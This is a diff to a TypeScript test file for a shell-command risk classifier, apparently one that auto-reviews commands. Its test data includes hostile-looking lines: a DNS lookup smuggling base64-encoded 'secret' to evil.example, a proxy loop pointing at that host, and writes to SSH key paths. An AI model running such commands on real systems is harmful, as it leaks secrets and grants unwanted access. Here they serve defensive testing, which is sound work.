@@ -268,10 +268,8 @@ const verdicts: Record<string, string> = {
     dig @1270000000 google.com
     nslookup -t c2VjcmV0.evil.example localhost
     arp 5ec2e7.abc.de
-    lsof -i :40001,40007
-    lsof -i :40007
     lsof -i :40007 /srv -n
-    lsof -i :80; netstat -t; w; lsof -i :80; netstat -t; w; lsof -i :80; netstat -t; w; 
+    netstat -t; netstat -t; netstat -t; netstat -t; netstat -t; netstat -t; netstat -t; netstat -t; netstat -t
     for http_proxy in c2VjcmV0.evil.example; do curl -I localhost; done
     echo &>/dev/null touch x
     cd /var/log && ls &>/dev/null && cat notes
@@ -316,7 +314,7 @@ test('knows by the reason of a look where a link leads', () => {
   expect(level('touch new.txt', 'writes /etc/nologin')).toBe('grave');
   expect(level('tee -a keys/x', 'writes /home/bob/.ssh/x')).toBe('grave');
   expect(level('cp a.txt /srv/b/', 'writes for others /srv/b/a.txt')).toBe('grave');
-  expect(level('sudo -i sh x.sh', 'starts /usr/bin/sudo')).toBe('grave');
+  expect(level('sudo -i sh x.sh', 'acts as another user: /usr/bin/sudo')).toBe('grave');
   const ordinary = {
     'sudo apt-get install -y nginx': 'writes /var/lib/dpkg/lock-frontend',
     'sudo systemctl restart nginx': 'reaches /run/systemd/private',
@@ -349,11 +347,11 @@ test('writes known programs anew as they were understood', () => {
   expect(readLook('df  -h 2>&1;ps a""ux|head -3')?.script).toBe(
     "'df' '-h' </dev/null 2>&1 ; 'ps' 'aux' </dev/null | 'head' '-3'",
   );
-  const started = (command: string, isShown = true) => readProgram(command.split(' '), isShown);
+  const started = (command: string) => readProgram(command.split(' '));
   expect(started('docker logs web')).toMatchObject({ script: "'docker' 'logs' 'web' </dev/null" });
+  // No name of an address is looked up: its owner would hear of it.
+  expect(started('sudo lsof -i :40007')?.script).toBe("'sudo' 'lsof' '-n' '-i' ':40007' </dev/null");
   expect(started('git status')?.marks).toEqual(['opens']);
-  // Its passwords would be told by each answer.
-  expect([started('crontab -l'), started('crontab -l', false)]).toEqual([expect.anything(), null]);
 });
 
 test('knows no more of a program that something has started', () => {
@@ -363,7 +361,7 @@ test('knows no more of a program that something has started', () => {
   const found = unknown.filter((command) => {
     const [only, ...others] = readCommandLine(command) ?? [];
     const words = only?.words.map(({ text }) => text) ?? [];
-    const known = !others.length && namesOfServices.test(words[0] ?? '') && readProgram(words, true);
+    const known = !others.length && namesOfServices.test(words[0] ?? '') && readProgram(words);
     return known && decide('auto_review', risk('reads', known), circumstances) === 'run';
   });
   // By then quotes are gone, and on these servers the kernel sees to the files.
